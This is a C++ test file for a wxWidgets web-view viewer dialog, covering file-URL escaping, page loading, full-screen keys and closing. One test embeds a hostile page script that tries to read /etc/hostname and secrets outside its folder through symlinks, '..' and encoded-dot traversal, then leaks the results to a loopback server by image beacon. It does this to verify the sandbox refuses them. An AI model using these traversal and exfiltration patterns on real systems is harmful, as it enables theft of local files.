// The viewer's dialog in the test process, on a screen of the test's own:
// the page's file URL, the page as loaded, what a page on the disk may read,
// and the keys as the dialog gets them.
#include "child_process.h"
#include "test_server.h"
#include "sorbity_dlg.h"
#include "viewer_process.h"
#include "wx_test_app.h"
#include "x_screen.h"

#include <gtest/gtest.h>

#include <wx/app.h>
#include <wx/log.h>
#include <wx/webview.h>

#include <algorithm>
#include <cstdlib>
#include <filesystem>
#include <memory>

namespace sorbity_test {
namespace {

// One screen and one application object for the test process.
class ScreenEnvironment : public v7test::WxTestAppEnvironment {
public:
    ScreenEnvironment() : WxTestAppEnvironment({"sorbity_window_tests"}) {}
    void SetUp() override {
        std::string error;
        m_screen = std::make_unique<v7test::XScreen>();
        ASSERT_TRUE(m_screen->Start(error)) << error;
        ::setenv("DISPLAY", m_screen->Display().c_str(), 1);
        WxTestAppEnvironment::SetUp();
    }
    void TearDown() override {
        WxTestAppEnvironment::TearDown();
        m_screen.reset();
    }

private:
    std::unique_ptr<v7test::XScreen> m_screen;
};
const auto* const g_environment = ::testing::AddGlobalTestEnvironment(new ScreenEnvironment);

void Settle() {
    for (int i = 0; i < 3; ++i) {
        wxTheApp->ProcessPendingEvents();
        wxYield();
        wxTheApp->ProcessIdle();
    }
}

using v7test::RunUntil;

class ViewerDialog : public ::testing::Test {
protected:
    void TearDown() override {
        if (m_dialog) m_dialog->Destroy();
        Settle();
    }

    // Shows the page and waits for the web view's loaded event for its URL.
    void Open(const std::string& path) {
        m_dialog = new CSorbityDlg(wxString::FromUTF8(path));
        ASSERT_NE(m_dialog->GetBrowser(), nullptr);
        m_dialog->GetBrowser()->Bind(wxEVT_WEBVIEW_LOADED, [this](wxWebViewEvent& event) {
            m_loaded.push_back(event.GetURL());
            event.Skip();
        });
        m_dialog->GetBrowser()->Bind(wxEVT_WEBVIEW_ERROR, [this](wxWebViewEvent& event) {
            m_errors.push_back(event.GetURL() + ": " + event.GetString());
            event.Skip();
        });
        m_dialog->Start();
        // The page's folder is served to the web view: its address ends with the
        // file name as the file URL escapes it.
        const wxString name = "/" + CSorbityDlg::PageUrl(m_dialog->GetPage()).AfterLast('/');
        ASSERT_TRUE(RunUntil(
            [&] {
                return std::any_of(m_loaded.begin(), m_loaded.end(),
                                   [&](const wxString& url) { return url.EndsWith(name); });
            },
            60000))
            << "no loaded event for " << name;
    }

    void Press(int key) {
        wxKeyEvent event(wxEVT_CHAR_HOOK);
        event.m_keyCode = key;
        event.SetEventObject(m_dialog);
        m_dialog->ProcessWindowEvent(event);
    }
    void Release(int key) {
        wxKeyEvent event(wxEVT_KEY_UP);
        event.m_keyCode = key;
        event.SetEventObject(m_dialog->GetBrowser());
        m_dialog->GetBrowser()->ProcessWindowEvent(event);
    }
    // Waits until the dialog, the toolkit and the window manager all agree on
    // full screen being `on`. The toolkit's flag turns at the switch and each
    // answer of the window manager sets it again when it arrives, so a switch
    // made before the answer to the previous one is in could be undone by it.
    bool SettlesInFullScreen(bool on) {
        return RunUntil([&] {
            return m_dialog->IsInFullScreen() == on && m_dialog->IsFullScreen() == on &&
                   v7test::WindowManagerShowsFullScreen(*m_dialog) == on;
        });
    }

    v7test::TempDir m_folder;
    CSorbityDlg* m_dialog = nullptr;
    std::vector<wxString> m_loaded;
    std::vector<wxString> m_errors;
};

TEST_F(ViewerDialog, PageUrlEscapesWhatWouldNotNameTheFile) {
    const struct {
        const char* path;
        const char* url;
    } cases[] = {
        {"/pub/lecture.htm", "file:///pub/lecture.htm"},
        {"/pub/my talk #1.htm", "file:///pub/my%20talk%20%231.htm"},
        {"/pub/100% sure.htm", "file:///pub/100%25%20sure.htm"},
        {u8"/pub/Übung.htm", "file:///pub/%c3%9cbung.htm"},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(CSorbityDlg::PageUrl(wxString::FromUTF8(c.path)), c.url);
    }
}

TEST_F(ViewerDialog, LoadsThePageWhateverItsNameHolds) {
    const struct {
        const char* name;
        const char* title;
    } cases[] = {
        {"lecture.htm", "Lecture page"},
        {"my talk #1.htm", "Talk one"},
        {"100% sure.htm", "Percent page"},
        {u8"Übung ñ.htm", "Letters page"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        m_loaded.clear();
        const std::string path = m_folder.Write(c.name, PageText(c.title));
        Open(path);
        EXPECT_EQ(m_dialog->GetTitle().utf8_string(), c.name);
        // The page's script may name it just after the loaded event.
        EXPECT_TRUE(RunUntil(
            [&] { return m_dialog->GetBrowser()->GetCurrentTitle().utf8_string() == c.title; },
            20000))
            << m_dialog->GetBrowser()->GetCurrentTitle();
        EXPECT_TRUE(m_errors.empty()) << m_errors.front();
        // The window manager places and sizes the new window a moment later;
        // the page fills what it is given.
        EXPECT_TRUE(RunUntil([&] {
            return m_dialog->GetBrowser()->GetSize() == m_dialog->GetClientSize();
        })) << m_dialog->GetBrowser()->GetSize().x
            << " x " << m_dialog->GetBrowser()->GetSize().y << " in " << m_dialog->GetClientSize().x
            << " x " << m_dialog->GetClientSize().y;
        m_dialog->Destroy();
        m_dialog = nullptr;
        Settle();
    }
}

// A hostile page on the disk: it reads what it can outside its folder (by
// file address, through a link inside the folder, by "..") and loads from a
// server on loopback, sending what it read there; the server hears nothing,
// and the page still reads its own folder's files.
TEST_F(ViewerDialog, APageReadsOnlyTheFilesOfItsOwnFolder) {
    v7test::TestServer server;
    ASSERT_TRUE(server.Start()) << server.Error();
    namespace fs = std::filesystem;
    const std::string secret = m_folder.Write("outside/secret.txt", "outside secret");
    const std::string picture = m_folder.Write(
        "outside/picture.svg",
        "<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"4\" height=\"4\"></svg>\n");
    m_folder.Write("pages/own.txt", "own text");
    m_folder.Write("pages/sub/own.xml", "<own>sub text</own>");
    fs::create_symlink("../outside/secret.txt", m_folder.Path() + "/pages/escape.txt");
    fs::create_symlink("/etc", m_folder.Path() + "/pages/etc");
    fs::create_symlink(m_folder.Path() + "/outside", m_folder.Path() + "/pages/out");
    const std::string net = server.BaseUrl();
    // A page of the folder in a frame, which tries the network itself.
    m_folder.Write("pages/inner.htm", "<!DOCTYPE html><html><body><img src=\"" + net +
                                          "/inner-image\"><script>"
                                          "setTimeout(function () { location.href = '" +
                                          net +
                                          "/inner-away'; }, 200);"
                                          "</script></body></html>\n");
    const std::string script = R"(
var net = ')" + net + R"(';
var results = {};
var pending = 0;
function leak(name, text) { new Image().src = net + '/leak/' + name + '?' + encodeURIComponent(text); }
function settle(name, text) {
  if (name in results) return;
  results[name] = text;
  if (text !== 'refused' && name.indexOf('own') !== 0) leak(name, text);
  if (--pending === 0) setTimeout(function () { document.title = 'done ' + JSON.stringify(results); }, 500);
}
function begin(name) { ++pending; setTimeout(function () { settle(name, 'refused'); }, 15000); }
function xhr(name, url) {
  begin(name);
  var r = new XMLHttpRequest();
  r.onloadend = function () { settle(name, r.responseText ? r.responseText.trim() : 'refused'); };
  try { r.open('GET', url); r.send(); } catch (e) { settle(name, 'refused'); }
}
function get(name, url) {
  begin(name);
  try {
    fetch(url).then(function (r) { return r.text(); })
      .then(function (t) { settle(name, t.trim() || 'refused'); }, function () { settle(name, 'refused'); });
  } catch (e) { settle(name, 'refused'); }
}
function frame(url) {
  var f = document.createElement('iframe');
  f.src = url;
  document.body.appendChild(f);
}
function element(name, tag, url) {
  begin(name);
  var e = document.createElement(tag);
  e.onload = function () { settle(name, 'loaded'); };
  e.onerror = function () { settle(name, 'refused'); };
  if (tag === 'link') { e.rel = 'stylesheet'; e.href = url; } else { e.src = url; }
  document.body.appendChild(e);
}
xhr('own', 'own.txt');
xhr('own sub', 'sub/own.xml');
get('own fetched', 'own.txt');
xhr('file', 'file:///etc/hostname');
get('file fetched', 'file://)" +
                               secret + R"(');
xhr('link', 'escape.txt');
xhr('folder link', 'etc/hostname');
get('absolute link', 'out/secret.txt');
xhr('dots', '../outside/secret.txt');
xhr('encoded dots', '%2e%2e/outside/secret.txt');
get('escaped dots', 'sub/%2e%2e/%2e%2e/outside/secret.txt');
element('file image', 'img', 'file://)" +
                               picture + R"(');
frame('file://)" + secret + R"(');
element('net image', 'img', net + '/image');
element('net style', 'link', net + '/style');
frame(net + '/frame');
frame('inner.htm');
get('net fetch', net + '/fetch');
xhr('net request', net + '/request');
try { new WebSocket(net.replace('http', 'ws') + '/socket'); } catch (e) {}
try { navigator.sendBeacon(net + '/beacon', 'x'); } catch (e) {}
)";
    const std::string page = m_folder.Write("pages/hostile.htm",
                                            "<!DOCTYPE html><html><head><meta charset=\"utf-8\">"
                                            "<title>Hostile page</title></head><body><script>" +
                                                script + "</script></body></html>\n");
    Open(page);
    wxWebView* browser = m_dialog->GetBrowser();
    ASSERT_TRUE(RunUntil([&] { return browser->GetCurrentTitle().StartsWith("done "); }, 60000))
        << browser->GetCurrentTitle();
    const std::string said = browser->GetCurrentTitle().utf8_string();
    for (const char* read : {R"("own":"own text")", R"("own sub":"<own>sub text</own>")",
                             R"("own fetched":"own text")"}) {
        EXPECT_NE(said.find(read), std::string::npos)
            << "the page's own folder: " << read << " in " << said;
    }
    for (const char* refused :
         {"file", "file fetched", "link", "folder link", "absolute link", "dots", "encoded dots",
          "escaped dots", "file image", "net image", "net style", "net fetch", "net request"}) {
        EXPECT_NE(said.find("\"" + std::string(refused) + "\":\"refused\""), std::string::npos)
            << refused << " was read: " << said;
    }
    EXPECT_EQ(said.find("outside secret"), std::string::npos) << said;
    // A stray request would have come in by now: the page's last try ended half a second before.
    v7test::RunEvents(500);
    EXPECT_EQ(server.Count(), 0) << server.Log();
}

TEST_F(ViewerDialog, EscapeOnlyLeavesFullScreenAndNeverCloses) {
    Open(m_folder.Write("lecture.htm", PageText("Lecture page")));
    Press(WXK_ESCAPE);
    Settle();
    EXPECT_FALSE(m_dialog->IsInFullScreen());
    EXPECT_TRUE(m_dialog->IsShown());
    EXPECT_FALSE(wxTheApp->IsScheduledForDestruction(m_dialog));

    // F11 switches on its release, and goes on to the page.
    Press(WXK_F11);
    Settle();
    EXPECT_FALSE(m_dialog->IsInFullScreen());
    Release(WXK_F11);
    Settle();
    EXPECT_TRUE(m_dialog->IsInFullScreen());
    ASSERT_TRUE(SettlesInFullScreen(true))
        << "the window manager did not show the viewer full screen";

    // Two Escapes before the first is handled leave full screen once.
    Press(WXK_ESCAPE);
    Release(WXK_ESCAPE);
    Press(WXK_ESCAPE);
    Release(WXK_ESCAPE);
    Settle();
    EXPECT_FALSE(m_dialog->IsInFullScreen());
    EXPECT_TRUE(SettlesInFullScreen(false)) << "the window manager kept the viewer full screen";
    EXPECT_TRUE(m_dialog->IsShown());

    Release(WXK_F11);
    Release(WXK_F11);
    Settle();
    EXPECT_FALSE(m_dialog->IsInFullScreen()) << "F11 twice is full screen and back";
    EXPECT_TRUE(SettlesInFullScreen(false)) << "the window manager kept the viewer full screen";
}

TEST_F(ViewerDialog, ClosingDestroysTheWindow) {
    Open(m_folder.Write("lecture.htm", PageText("Lecture page")));
    EXPECT_TRUE(m_dialog->Close());
    EXPECT_TRUE(wxTheApp->IsScheduledForDestruction(m_dialog));
    m_dialog = nullptr;
    Settle();
}

}  // namespace
}  // namespace sorbity_test
